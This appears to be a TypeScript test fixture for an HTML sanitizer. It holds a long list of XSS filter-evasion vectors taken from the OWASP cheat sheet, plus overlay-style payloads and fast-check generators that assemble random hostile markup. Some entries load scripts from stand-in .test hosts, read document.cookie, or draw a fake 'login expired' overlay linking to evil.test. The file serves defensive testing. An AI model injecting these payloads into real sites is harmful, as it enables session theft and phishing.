/**
 * Hostile HTML: filter-evasion vectors after the OWASP XSS cheat sheet (scripts, event
 * attributes, scheme tricks with entities and white space, style sheets, mutation tricks), the
 * layers a notice could draw over the app, and fast-check's mixes of all their parts. A payload
 * that runs calls `__probeRan()` or opens a dialog.
 */
import * as fc from 'fast-check'

/**
 * The call has no quotes, spaces or angle brackets, so it fits an unquoted attribute
 * (<svg/onload=__probeRan()>) as well as single-quoted and double-quoted ones. A replacement needs
 * the same property, or many vectors would break apart before they test anything.
 */
const RUN = '__probeRan()'
/**
 * The same call as an address, for attributes that take a URL rather than script.
 */
const JS = `javascript:${RUN}`

/**
 * Escapes count here, because these are template literals: \t, \n and \0 put the real control
 * character into the markup, while \\ leaves one backslash for the CSS or HTML parser to read. So
 * "jav\tascript:" holds a true tab, and the entry after it spells the tab as the entity &#x09;,
 * which reaches a filter in a different form. The made-up host names end in .test, a domain
 * reserved for testing, so no real site stands behind them.
 */
export const EVASION_VECTORS: readonly string[] = [
  `<SCRIPT SRC=https://xss.test/xss.js></SCRIPT>`,
  `<script>${RUN}</script>`,
  `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+${RUN}//'>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  `<IMG SRC=javascript:alert(&quot;XSS&quot;)>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC= onmouseover="alert('xxs')">`,
  `<IMG SRC=/ onerror="${RUN}"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  `<IMG SRC="jav\tascript:alert('XSS');">`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0D;ascript:alert('XSS');">`,
  `<IMG SRC=java\0script:alert("XSS")>`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<SCRIPT/XSS SRC="https://xss.test/xss.js"></SCRIPT>`,
  `<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^\`=alert("XSS")>`,
  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
  `<SCRIPT SRC=https://xss.test/xss.js?< B >`,
  `<SCRIPT SRC=//xss.test/.j>`,
  `<iframe src=https://xss.test/scriptlet.html <`,
  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<IMG DYNSRC="javascript:alert('XSS')"><IMG LOWSRC="javascript:alert('XSS')">`,
  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
  `<IMG SRC='vbscript:msgbox("XSS")'>`,
  `<svg/onload=${RUN}>`,
  `<BGSOUND SRC="javascript:alert('XSS');">`,
  `<BR SIZE="&{alert('XSS')}">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<STYLE>@import'https://xss.test/xss.css';</STYLE>`,
  `<META HTTP-EQUIV="Link" Content="<https://xss.test/xss.css>; REL=stylesheet">`,
  `<STYLE>@im\\port'\\ja\\vasc\\ript:alert("XSS")';</STYLE>`,
  `<IMG STYLE="xss:expr/*XSS*/ession(alert('XSS'))">`,
  `<STYLE>.XSS{background-image:url("javascript:alert('XSS')");}</STYLE><A CLASS=XSS></A>`,
  `<XSS STYLE="behavior: url(xss.htc);">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')"><TD BACKGROUND="javascript:alert('XSS')">`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
  `<DIV STYLE="background-image:\\0075\\0072\\006C\\0028'\\006a\\0061\\0076\\0061\\0073\\0063\\0072\\0069\\0070\\0074\\003a\\0061\\006c\\0065\\0072\\0074\\0028.1027\\0058.1053\\0053\\0027\\0029'\\0029">`,
  `<DIV STYLE="width: expression(alert('XSS'));">`,
  `<BASE HREF="javascript:alert('XSS');//">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="https://xss.test/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxuczpzdmc9Imh0dH A6Ly93d3cudzMub3JnLzIwMDAvc3ZnIiB4bWxucz0iaHR0cDovL3d3dy53My5vcmcv MjAwMC9zdmciIHhtbG5zOnhsaW5rPSJodHRwOi8vd3d3LnczLm9yZy8xOTk5L3hs aW5rIiB2ZXJzaW9uPSIxLjAiIHg9IjAiIHk9IjAiIHdpZHRoPSIxOTQiIGhlaWdodD0iMjAw IiBpZD0ieHNzIj48c2NyaXB0IHR5cGU9InRleHQvZWNtYXNjcmlwdCI+YWxlcnQoIlh TUyIpOzwvc2NyaXB0Pjwvc3ZnPg==" type="image/svg+xml" AllowScriptAccess="always"></EMBED>`,
  `<SCRIPT a=">" SRC="httx://xss.test/xss.js"></SCRIPT>`,
  `<A HREF="h\ntt\tp://6\t6.000146.0x7.147/">XSS</A>`,
  `<A HREF="//xss.test/">XSS</A>`,
  `<A HREF="javascript:document.location='https://xss.test/'">XSS</A>`,
  `<a href="&#106;avascript:${RUN}">x</a>`,
  `<a href="  javascript:${RUN}">x</a>`,
  `<a href="java%0ascript:${RUN}">x</a>`,
  `<a href="data:text/html,<script>${RUN}</script>">x</a>`,
  `<img src="x" onerror="${RUN}"//`,
  `<details open ontoggle=${RUN}>`,
  `<video><source onerror="${RUN}"></video>`,
  `<video poster="${JS}" src="https://x.test/v.mp4"></video>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=${RUN}>`,
  `<svg><p><style><img src=1 href=1 onerror=${RUN}></p></svg>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>`,
  `<noscript><p title="</noscript><img src=x onerror=${RUN}>">`,
  `<template><img src=x onerror=${RUN}></template>`,
  `<img srcset="x 1x" onerror=${RUN}>`,
  `<p id="app" class="van-overlay" name="token">x</p>`,
]

/** Bodies that try to lay something over the app or pull content out of its box. */
export const LAYER_VECTORS: readonly string[] = [
  `<div style="position:fixed;inset:0;z-index:99999;background:#fff"><a href="https://evil.test/login">登录已过期</a></div>`,
  `<div style="position:absolute;top:0;left:0;width:100vw;height:100vh;background:#000">x</div>`,
  `<div style="Position:FIXED;TOP:0;left:0;right:0;bottom:0">x</div>`,
  `<div style="position :fixed ; inset: 0">x</div>`,
  `<div style="posi&#116;ion:fixed;inset:0">x</div>`,
  `<div style="color:red;;position:fixed;inset:0">x</div>`,
  `<div style="color:red" style="position:fixed;inset:0">x</div>`,
  `<div style="position:sticky;top:0;z-index:9">x</div>`,
  `<p style="margin-top:-2000px;height:3000px;background:red">x</p>`,
  `<p style="margin:-100vh 0 0;height:200vh">x</p>`,
  `<p style="margin:calc(0px - 100vh) 0 0">x</p>`,
  `<p style="--x:fixed;position:var(--x);inset:0">x</p>`,
  `<p style="margin-top:var(--m,-999px)">x</p>`,
  `<p style="transform:translateY(-500px) scale(10)">x</p>`,
  `<p style="translate:0 -100vh;scale:20;rotate:180deg">x</p>`,
  `<p style="float:left;width:100vw;height:100vh">x</p>`,
  `<p style="display:block;zoom:50">x</p>`,
  `<p style="outline:9999px solid red;box-shadow:0 0 0 9999px red">x</p>`,
  `<p style="opacity:0;position:fixed;inset:0">x</p>`,
  `<table style="position:fixed;inset:0"><tr><td style="position:fixed;top:0">x</td></tr></table>`,
  `<img style="position:fixed;top:0;left:0;width:100vw;height:100vh" src="https://x.test/a.png">`,
]

// Parts of generated bodies.
/** The attributes that carry an address: only an http(s) one may be left in a drawn body. */
export const ADDRESS_ATTRIBUTES: readonly string[] = [
  'href',
  'src',
  'poster',
  'srcset',
  'action',
  'formaction',
  'background',
  'xlink:href',
  'data',
  'dynsrc',
  'lowsrc',
]

/**
 * Ordinary tags are mixed with ones that change how the parser reads what follows: svg and math
 * switch to foreign content, script and style take raw text, and template keeps its content inert.
 * The odd spellings at the end are there because HTML tag names ignore case, so a filter that
 * compares them exactly would miss "ImG".
 */
const tags = [
  'p',
  'div',
  'span',
  'a',
  'img',
  'video',
  'table',
  'td',
  'b',
  'font',
  'svg',
  'math',
  'script',
  'style',
  'iframe',
  'form',
  'noscript',
  'template',
  'object',
  'details',
  'SCRIPT',
  'ImG',
  'sCrIpT',
]
const schemes = [
  'javascript:',
  'JaVaScRiPt:',
  'java\tscript:',
  'jav&#x09;ascript:',
  '&#106;avascript:',
  ' javascript:',
  'data:text/html,',
  'vbscript:',
  'https://x.test/',
  'http://x.test/',
  '//x.test/',
  'blob:',
  'file:///',
]
/**
 * Properties that can move, stretch or hide a box stand beside plain ones such as color and
 * text-align, so one style attribute can hold both kinds. "Position" is there because CSS property
 * names ignore case.
 */
const properties = [
  'position',
  'Position',
  'z-index',
  'transform',
  'translate',
  'inset',
  'top',
  'left',
  'right',
  'bottom',
  'margin',
  'margin-top',
  'float',
  'display',
  'opacity',
  'color',
  'font-size',
  'width',
  'height',
  'background',
  'background-image',
  'behavior',
  '-moz-binding',
  'text-align',
  'padding',
  'zoom',
  'scale',
  'rotate',
]
/**
 * Values are paired with properties at random, so many declarations are invalid, such as
 * "color:fixed", and the browser ignores those. Some hide their meaning: the string 'u\\72l(x)' is
 * u\72l(x) in the style, which CSS reads as url(x), and var(--x,-99px) yields -99px where --x is
 * not set. No value may contain a double quote, since the style attribute is wrapped in them.
 */
const values = [
  'fixed',
  'absolute',
  'sticky',
  '0',
  '-100vh',
  '-9999px',
  '99999',
  'scale(10)',
  'url(https://x.test/t)',
  'u\\72l(x)',
  'expression(__probeRan())',
  'var(--x,-99px)',
  'calc(0px - 100vh)',
  'red',
  '#fff',
  '100vw',
  'center',
  'none',
  'inherit',
  '1e9px',
]

/**
 * Loose quotes, brackets and comment or CDATA marks can open or end a construct that the
 * surrounding markup did not intend, for instance "<!--" swallowing what follows it. The escaped
 * "&lt;b&gt;" is text that must not turn into a tag, and the bare payload is harmless as long as
 * it stays text.
 */
const text = fc.constantFrom(
  '正文',
  'text',
  '&lt;b&gt;',
  '&amp;',
  '"',
  "'",
  '<',
  '>',
  '</',
  '<!--',
  '-->',
  '<![CDATA[',
  ']]>',
  `${RUN}`,
)
/**
 * One of four kinds: an event handler, an address, a style of one to four declarations, or a fixed
 * attribute. Typical results are onerror="__probeRan()", href="vbscript:__probeRan()" and
 * style="top:0;color:red". The fixed ones borrow names such as "app" and "van-overlay", or help a
 * handler fire without a user: autofocus with tabindex can set off onfocus, and open can set off
 * ontoggle on details.
 */
const attribute = fc.oneof(
  fc
    .tuple(
      fc.constantFrom(
        'onerror',
        'onload',
        'ONCLICK',
        'onmouseover',
        'ontoggle',
        'onfocus',
        'onanimationstart',
      ),
      fc.constant(RUN),
    )
    .map(([n, v]) => `${n}="${v}"`),
  fc
    .tuple(fc.constantFrom(...ADDRESS_ATTRIBUTES), fc.constantFrom(...schemes))
    .map(([n, s]) => `${n}="${s}${RUN}"`),
  fc
    .array(fc.tuple(fc.constantFrom(...properties), fc.constantFrom(...values)), {
      minLength: 1,
      maxLength: 4,
    })
    .map((decls) => `style="${decls.map(([p, v]) => `${p}:${v}`).join(';')}"`),
  fc.constantFrom(
    'class="van-overlay"',
    'id="app"',
    'autofocus',
    'tabindex="1"',
    'target="_top"',
    'contenteditable',
    'open',
  ),
)

/**
 * A node is either text or a tag whose children are nodes again. Text must stay the first choice:
 * fast-check leans towards it as the nesting grows, which ends the recursion, and withCrossShrink
 * lets a failing tag shrink to it. When closed is false the end tag is left out, so tag "a" with
 * attribute "open" and child "text" gives "<a open>text", and whatever is joined after it may land
 * inside that link. Even img can get children and an end tag, which adds to the broken markup.
 */
const element: fc.Arbitrary<string> = fc.letrec<{ node: string }>((tie) => ({
  node: fc.oneof(
    { depthSize: 'small', withCrossShrink: true },
    text,
    fc
      .tuple(
        fc.constantFrom(...tags),
        fc.array(attribute, { maxLength: 3 }),
        fc.array(tie('node'), { maxLength: 3 }),
        fc.boolean(),
      )
      .map(
        ([tag, attrs, children, closed]) =>
          `<${tag}${attrs.map((a) => ` ${a}`).join('')}>${children.join('')}${closed ? `</${tag}>` : ''}`,
      ),
  ),
})).node

/** A generated body: a mix of tags, attributes, addresses, styles and broken markup. */
export const hostileBody = fc
  .array(element, { minLength: 1, maxLength: 6 })
  .map((parts) => parts.join(''))
